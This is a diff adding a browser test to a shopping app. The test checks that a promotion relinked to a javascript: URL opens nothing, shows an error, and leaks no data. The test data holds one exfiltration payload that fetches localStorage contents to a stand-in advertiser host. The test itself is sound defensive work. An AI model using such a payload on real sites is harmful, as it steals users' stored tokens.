@@ -73,6 +73,49 @@ test("a short link on the clipboard opens that seller's shop on the linked produ
   }
 });
 
+test('a promotion whose tap answers with a script link opens nothing and says so', async () => {
+  const journey = await startJourney();
+  try {
+    const { page, server } = journey;
+    await signUp(journey, { first: 'نگار', last: 'محمدی', phone: '09351112233' });
+    // The script would mark the page and hand the token to the advertiser, were it ever evaluated.
+    assert.ok(
+      server.store.promos.relink(
+        9,
+        "javascript:window.__promoRan=true;fetch('https://asoodeh-pet.example/?t='+JSON.stringify(localStorage))",
+      ),
+    );
+    const leaked: string[] = [];
+    await page.context().route('https://asoodeh-pet.example/**', (route) => {
+      leaked.push(route.request().url());
+      return route.fulfill({ body: 'ok' });
+    });
+    // Whatever the app asks the browser to open is noted (the audit opens blank pages of its own).
+    await page.evaluate(() => {
+      const asked: string[] = [];
+      const open = window.open.bind(window);
+      Object.assign(window, { __asked: asked });
+      window.open = (url, ...rest) => {
+        asked.push(String(url));
+        return open(url, ...rest);
+      };
+    });
+
+    await page.getByTestId('promo_9').scrollIntoViewIfNeeded();
+    await page.getByTestId('promo_9').click();
+    await see(page, 'لینک باز نشد.');
+    assert.deepEqual(
+      server.store.promos.clicks().map((click) => click.promoId),
+      [9],
+    );
+    assert.deepEqual(await page.evaluate(() => (window as { __asked?: string[] }).__asked), []);
+    assert.equal(await page.evaluate(() => (window as { __promoRan?: boolean }).__promoRan), undefined);
+    assert.deepEqual(leaked, []);
+  } finally {
+    await journey.close();
+  }
+});
+
 test('the clinic section opens the clinic shop, and a promotion reports its tap before opening', async () => {
   const journey = await startJourney();
   try {
